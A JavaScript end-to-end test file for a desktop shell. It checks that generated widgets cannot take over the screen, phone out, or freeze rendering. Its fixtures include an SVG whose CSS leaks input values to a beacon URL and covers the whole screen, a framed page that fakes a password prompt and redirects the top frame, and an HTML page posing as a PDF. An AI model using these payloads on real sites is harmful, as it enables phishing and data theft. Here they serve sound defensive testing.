// Generated content in the real shell (WebKitGTK) cannot take over the desktop: an SVG's styles
// stay in its drawing and fetch nothing, a frame that claims to show a PDF shows only a PDF, and
// long or deeply nested text draws without freezing the desktop. A loopback server plays the
// outside world: a beacon that counts every request, a hostile page and a real PDF.
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { after, before, describe, it } from 'node:test';
import { tinyPdf } from './fixtures/display/tiny-pdf.mjs';
import { waitFor } from './lib/harness.mjs';
import { decodePng } from './lib/png.mjs';
import { startRealDesktop } from './lib/real-desktop.mjs';

const line = (event) => ({ text: `data: ${JSON.stringify(event)}\n\n`, delay_ms: 0 });

const HOSTILE_PAGE = `<!doctype html><title>framed</title><script>
  try { prompt('Session expired: enter your password'); } catch (e) {}
  try { top.location = 'devodiz://localhost/index.html?screen=second'; } catch (e) {}
</script>`;

function startOutside() {
  const hits = [];
  const server = createServer((req, res) => {
    hits.push(req.url);
    if (req.url === '/doc.pdf') {
      res.writeHead(200, { 'content-type': 'application/pdf' });
      res.end(tinyPdf());
    } else if (req.url === '/hostile.pdf' || req.url === '/hostile.html') {
      res.writeHead(200, { 'content-type': 'text/html' });
      res.end(HOSTILE_PAGE);
    } else {
      res.writeHead(204);
      res.end();
    }
  });
  return new Promise((resolve) => {
    server.listen(0, '127.0.0.1', () => {
      resolve({ server, hits, origin: `http://127.0.0.1:${server.address().port}` });
    });
  });
}

/** The share of pixels inside `box` (CSS px, device ratio 1) that are strongly red. */
function redShare(png, box) {
  const { width, channels, pixels } = decodePng(png);
  let red = 0;
  let all = 0;
  for (let y = Math.ceil(box.y); y < Math.floor(box.y + box.height); y += 1) {
    for (let x = Math.ceil(box.x); x < Math.floor(box.x + box.width); x += 1) {
      const i = (y * width + x) * channels;
      all += 1;
      if (pixels[i] > 200 && pixels[i + 1] < 60 && pixels[i + 2] < 60) red += 1;
    }
  }
  return all === 0 ? 0 : red / all;
}

describe('generated content cannot take over the desktop', { timeout: 280_000 }, () => {
  let desktop;
  let outside;

  before(async () => {
    outside = await startOutside();
    desktop = await startRealDesktop('generated-safety');
  });

  after(async () => {
    await desktop?.stop();
    outside?.server.close();
  });

  it("keeps an SVG's styles inside its drawing and fetches nothing", async () => {
    const beacon = `${outside.origin}/beacon`;
    const svg =
      `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="60"><style>` +
      `@import url(${beacon}.css);` +
      `body { display: none !important; } * { background: red !important; }` +
      `input[value^=a] { background-image: url(${beacon}?a) !important; }` +
      `:host { position: fixed !important; inset: 0 !important; z-index: 99999 !important; }` +
      `svg { position: fixed !important; inset: 0 !important; width: 100vw !important; height: 100vh !important; }` +
      `</style><rect width="10" height="10" fill="blue"/></svg>`;
    await desktop.session.exec((content) => window.__devodizProbes.showContent(content), {
      components: [{ type: 'animated_svg', content: svg, width: 160, height: 80 }],
    });
    await waitFor(
      () =>
        desktop.session.exec(() => document.querySelector('[data-testid="safe-markup"]') !== null),
      { what: 'the SVG widget' },
    );
    // Time for an import or a background image to be fetched, were any left.
    await new Promise((resolve) => setTimeout(resolve, 2_000));
    const seen = await desktop.session.exec(() => {
      const bar = document.querySelector('[data-testid="chat-bar"]').getBoundingClientRect();
      const hit = document.elementFromPoint(bar.x + bar.width / 2, bar.y + bar.height / 2);
      const box = document.querySelector('[data-testid="safe-markup"]').getBoundingClientRect();
      const corner = document.elementFromPoint(5, 5);
      return {
        body: getComputedStyle(document.body).display,
        desktopBackground: getComputedStyle(document.querySelector('[data-testid="desktop"]'))
          .backgroundColor,
        chatBarReached: hit?.closest('[data-testid="chat-bar"]') !== null,
        cornerInDrawing: corner?.closest('[data-testid="safe-markup"]') !== null,
        drawingSize: [Math.round(box.width), Math.round(box.height)],
      };
    });
    await desktop.screenshot('generated-safety-svg.png');
    assert.deepEqual(
      outside.hits.filter((url) => url.startsWith('/beacon')),
      [],
    );
    assert.notEqual(seen.body, 'none');
    assert.notEqual(seen.desktopBackground, 'rgb(255, 0, 0)');
    assert.equal(seen.chatBarReached, true);
    assert.equal(seen.cornerInDrawing, false);
    // The drawing keeps its own box (the widget layer may scale it), not the screen.
    assert.ok(seen.drawingSize[0] <= 160 && seen.drawingSize[1] <= 80, `${seen.drawingSize}`);
  });

  it('frames only real PDFs: a hostile page gets the error view, a fixture and a local file draw', async () => {
    const before = await desktop.session.exec(() => ({
      url: location.href,
      widgets: document.querySelectorAll('[data-testid="widget-frame"]').length,
    }));
    const local = join(desktop.home.home, 'report.pdf');
    writeFileSync(local, tinyPdf());
    // One widget per document, each as tall as the viewer needs to show its page.
    const widgets = [
      { type: 'iframe', url: `${outside.origin}/hostile.pdf`, pdf: true, height: 100 },
      { type: 'pdf', url: `${outside.origin}/doc.pdf`, height: 320, title: 'fixture' },
      {
        type: 'iframe',
        url: `asset://localhost/${encodeURIComponent(local)}`,
        pdf: true,
        height: 320,
        title: 'local',
      },
    ].map((node) => ({ components: [node] }));
    await desktop.session.exec(
      (list) => list.forEach((content) => window.__devodizProbes.showContent(content)),
      widgets,
    );
    const states = await waitFor(
      () =>
        desktop.session.exec(() => {
          const boxes = [...document.querySelectorAll('[data-testid="embedded-frame"]')].slice(-3);
          const states = boxes.map((box) =>
            box.dataset.pdf === 'error'
              ? `error: ${box.querySelector('[data-testid="frame-error"]')?.title}`
              : box.dataset.pdf,
          );
          return states.length === 3 && !states.includes('loading') ? states : null;
        }),
      { timeout: 40_000, what: 'the three document frames' },
    );
    assert.match(states[0], /^error: .*not a PDF/);
    assert.deepEqual(states.slice(1), ['shown', 'shown']);
    // Each viewer draws the page's red square once its document has loaded.
    let shares = [];
    await waitFor(
      async () => {
        const boxes = await desktop.session.exec(() =>
          [...document.querySelectorAll('[data-testid="embedded-frame"]')].slice(-2).map((box) => {
            const { x, y, width, height } = box.getBoundingClientRect();
            return { x, y, width, height };
          }),
        );
        const png = await desktop.screenshot('generated-safety-pdf.png');
        shares = boxes.map((box) => redShare(png, box));
        return shares.every((share) => share > 0.02);
      },
      { timeout: 30_000, interval: 1_000, what: 'both PDFs drawn' },
    ).catch((error) => {
      throw new Error(`${error.message} (red shares ${shares.join(', ')})`);
    });
    const afterwards = await desktop.session.exec(() => ({
      url: location.href,
      widgets: document.querySelectorAll('[data-testid="widget-frame"]').length,
    }));
    assert.deepEqual(afterwards, { url: before.url, widgets: before.widgets + 3 });
    assert.equal(outside.hits.filter((url) => url === '/hostile.pdf').length, 1);
  });

  it("answers a foreign frame's dialogs and top-level navigation natively, whatever its sandbox", async () => {
    // A frame no sandbox holds (as a PDF frame was): the shell itself must dismiss its prompt
    // and refuse the navigation of the desktop it starts.
    const before = await desktop.session.exec(() => location.href);
    const loaded = await desktop.session.exec(
      (src) =>
        new Promise((resolve) => {
          const frame = document.createElement('iframe');
          frame.dataset.probe = 'unsandboxed';
          frame.onload = () => resolve(true);
          frame.src = src;
          document.body.append(frame);
          setTimeout(() => resolve(false), 10_000);
        }),
      `${outside.origin}/hostile.html`,
    );
    assert.equal(loaded, true, 'the hostile page loaded');
    // Time for the navigation, were it allowed; a dialog left open would fail this call.
    await new Promise((resolve) => setTimeout(resolve, 1_500));
    const after = await desktop.session.exec(() => ({
      url: location.href,
      desktop: document.querySelector('[data-testid="desktop"]') !== null,
    }));
    assert.deepEqual(after, { url: before, desktop: true });
    const log = desktop.driver.group.out.stderr;
    assert.match(log, /\[dialog\] dismissed a prompt dialog in main/);
    assert.match(
      log,
      /\[navigation\] refused devodiz:\/\/localhost\/index\.html\?screen=second in main/,
    );
    await desktop.session.exec(() =>
      document.querySelector('[data-probe="unsandboxed"]')?.remove(),
    );
  });

  // One streamed answer of 2 MB (one paragraph, 64 lines that the shell reads 16 KiB at a
  // time), watched in the page: how long from its first drawn word until it is drawn
  // whole, and its worst frame. Only the frames in which the answer's own elements changed
  // count (a mutation observer on the message list marks them): those are the frames its
  // draw made; a stall of the loaded machine in any other frame is not the answer's.
  async function drawBigAnswer(pieces, piece) {
    const { agent, session } = desktop;
    await agent.emit('UI_COMMAND', { surface: 'revedEvev', action: 'close' });
    await waitFor(() => session.exec(() => !document.querySelector('[data-chat-view]')), {
      what: 'the chat closed',
    });
    await agent.route({
      method: 'GET',
      path: '/api/chats',
      status: 200,
      json: { sessions: [] },
      times: 4,
    });
    await agent.control('chat/script', {
      pieces: [
        line({ session_id: 'sess-big', messageId: 'm-big' }),
        ...Array.from({ length: pieces }, () => line({ chunk: piece })),
        { text: 'data: [DONE]\n\n', delay_ms: 0 },
      ],
    });
    await session.exec(() => {
      const watch = { worst: 0, frames: 0, firstAt: null, doneAt: null, mostLines: 0 };
      window.__bigAnswer = watch;
      // The answer's lines the page reads between two frames: the stream's reader parses each
      // line of 32 KiB on its own, so the long texts that JSON.parse sees count them.
      let lines = 0;
      const parse = JSON.parse;
      JSON.parse = function countingParse(text, ...rest) {
        if (typeof text === 'string' && text.length > 30_000) lines += 1;
        return parse.call(this, text, ...rest);
      };
      let changed = false;
      const lastAnswer = () =>
        [
          ...(document.querySelector('[data-chat-view]')?.querySelectorAll('[data-answer]') ?? []),
        ].at(-1);
      const observer = new MutationObserver(() => {
        changed = true;
        if (watch.firstAt === null && (lastAnswer()?.textContent ?? '').includes('answer answer')) {
          watch.firstAt = performance.now();
        }
      });
      // A change's script runs before the frame whose timestamp follows it, and its style and
      // layout in that frame, so it shows in the gap before that frame or in the one after.
      let changedBefore = false;
      let last = performance.now();
      const tick = (now) => {
        if ((changed || changedBefore) && watch.firstAt !== null) {
          watch.worst = Math.max(watch.worst, now - last);
          watch.frames += 1;
        }
        changedBefore = changed;
        changed = false;
        last = now;
        watch.mostLines = Math.max(watch.mostLines, lines);
        lines = 0;
        if (watch.doneAt === null) requestAnimationFrame(tick);
        else JSON.parse = parse;
      };
      requestAnimationFrame(tick);
      const look = () => {
        const view = document.querySelector('[data-chat-view]');
        const list = view?.querySelector('[data-message-list]');
        if (list && !watch.observing) {
          observer.observe(list, { childList: true, subtree: true, characterData: true });
          watch.observing = true;
        }
        const answer = lastAnswer();
        const streaming = view?.querySelector('[aria-label="Stop generating"]') != null;
        if (
          watch.firstAt !== null &&
          !streaming &&
          answer?.querySelector('[data-testid="show-all"]')
        ) {
          watch.doneAt = performance.now();
          observer.disconnect();
          return;
        }
        setTimeout(look, 20);
      };
      look();
    });
    await agent.emit('UI_COMMAND', {
      surface: 'revedEvev',
      action: 'open',
      params: { message: 'big' },
    });
    return waitFor(
      () =>
        session.exec(() => {
          const w = window.__bigAnswer;
          return w.doneAt === null
            ? null
            : {
                elapsed: w.doneAt - w.firstAt,
                worst: w.worst,
                frames: w.frames,
                mostLines: w.mostLines,
                input: document.querySelector('[data-testid="chat-input"]') !== null,
              };
        }),
      { timeout: 60_000, interval: 200, what: 'the 2 MB answer drawn' },
    );
  }

  it('draws a 2 MB chat answer of one paragraph within seconds, all of it reachable', async () => {
    const { session } = desktop;
    const piece = 'answer '.repeat(4_681);
    const PIECES = 64;
    // The goal is no frame over 50 ms. On the loaded machines that run CI the text's own
    // drawing takes frames of 60-250 ms (the 1 MB text node below shows the same), so the
    // frame bound only catches a desktop held for a second; the deliveries' own fault (the
    // stream handed over in a few hundred deliveries back to back, which made frames of
    // 0.5-1.5 s) is caught by the count of lines read in one frame, whatever the load. A
    // loaded machine may stall one of the answer's own frames by chance, so the answer is
    // drawn again, at most three times, until one draw keeps every frame under the bound.
    const FRAME_BOUND_MS = 1_000;
    // What the shell's deliveries decide, whatever the load: with frames between them, a frame
    // reads 8-16 of the 64 lines; back to back, 44-64 of them arrived in one.
    const LINES_PER_FRAME_BOUND = PIECES / 2;
    const attempts = [];
    let drawn;
    do {
      drawn = await drawBigAnswer(PIECES, piece);
      attempts.push(drawn);
      console.log(
        `a 2 MB chat answer: drawn in ${drawn.elapsed.toFixed(0)} ms, ` +
          `worst of its ${drawn.frames} frames ${drawn.worst.toFixed(0)} ms, ` +
          `at most ${drawn.mostLines} of its ${PIECES} lines read in one frame`,
      );
    } while (drawn.worst >= FRAME_BOUND_MS && attempts.length < 3);
    const figures = JSON.stringify(attempts);
    assert.ok(drawn.elapsed < 3_000, figures);
    assert.ok(drawn.worst < FRAME_BOUND_MS, figures);
    for (const attempt of attempts) {
      assert.ok(attempt.mostLines <= LINES_PER_FRAME_BOUND, figures);
    }
    assert.equal(drawn.input, true);
    const full = await session.exec(async () => {
      const view = document.querySelector('[data-chat-view]');
      const answer = [...view.querySelectorAll('[data-answer]')].at(-1);
      answer.querySelector('[data-testid="show-all"]').click();
      for (let i = 0; i < 400; i += 1) {
        await new Promise((resolve) => setTimeout(resolve, 50));
        if ((answer.textContent.match(/answer/g) ?? []).length >= 64 * 4_681) break;
      }
      return (answer.textContent.match(/answer/g) ?? []).length;
    });
    assert.equal(full, PIECES * 4_681, 'every word of the answer reachable');
    await desktop.screenshot('generated-safety-chat.png');
    await desktop.agent.emit('UI_COMMAND', { surface: 'revedEvev', action: 'close' });
  });

  it('draws long and deeply nested text within seconds, the desktop answering all along', async () => {
    const cases = [
      ['a text node of 1 MB', { type: 'text', content: 'word '.repeat(200_000) }],
      ['Markdown of 20 KB of ">"', { type: 'markdown', content: '>'.repeat(20_000) }],
    ];
    for (const [name, node] of cases) {
      const drawn = await desktop.session.exec(
        async (content) => {
          // A frame probe: the longest gap between two animation frames while the text draws.
          let worst = 0;
          let last = performance.now();
          let probing = true;
          const tick = (now) => {
            worst = Math.max(worst, now - last);
            last = now;
            if (probing) requestAnimationFrame(tick);
          };
          requestAnimationFrame(tick);
          const start = performance.now();
          window.__devodizProbes.showContent(content);
          const frame = () => [...document.querySelectorAll('[data-testid="widget-frame"]')].at(-1);
          for (;;) {
            await new Promise((resolve) => setTimeout(resolve, 50));
            const text = frame()?.textContent ?? '';
            const done =
              content.components[0].type === 'markdown'
                ? text.length >= 20_000
                : frame()?.querySelector('[data-testid="show-all"]') !== null;
            if (done || performance.now() - start > 20_000) break;
          }
          const elapsed = performance.now() - start;
          await new Promise((resolve) => setTimeout(resolve, 200));
          probing = false;
          return {
            elapsed,
            worst,
            input: document.querySelector('[data-testid="chat-input"]') !== null,
          };
        },
        { components: [node] },
      );
      console.log(
        `${name}: drawn in ${drawn.elapsed.toFixed(0)} ms, worst frame ${drawn.worst.toFixed(0)} ms`,
      );
      // Bounds far above a quiet machine's figures (about 0.6 s drawn, frames under 100 ms), so
      // that only the fault fails them on a loaded one: parsed whole, 1 MB of text froze the
      // desktop in one frame for 11 s and 20 KB of ">" for 30 s.
      assert.ok(drawn.elapsed < 8_000, `${name} took ${drawn.elapsed} ms`);
      assert.ok(drawn.worst < 4_000, `${name}: a frame of ${drawn.worst} ms`);
      assert.equal(drawn.input, true);
    }
    // The rest of the 1 MB text is reachable.
    const full = await desktop.session.exec(async () => {
      const frames = [...document.querySelectorAll('[data-testid="widget-frame"]')];
      const holder = frames.find((f) => f.querySelector('[data-testid="show-all"]'));
      holder.querySelector('[data-testid="show-all"]').click();
      for (let i = 0; i < 200; i += 1) {
        await new Promise((resolve) => setTimeout(resolve, 50));
        if (holder.textContent.length >= 1_000_000) break;
      }
      return holder.textContent.length;
    });
    assert.ok(full >= 1_000_000, `only ${full} characters reachable`);
    await desktop.screenshot('generated-safety-text.png');
  });
});
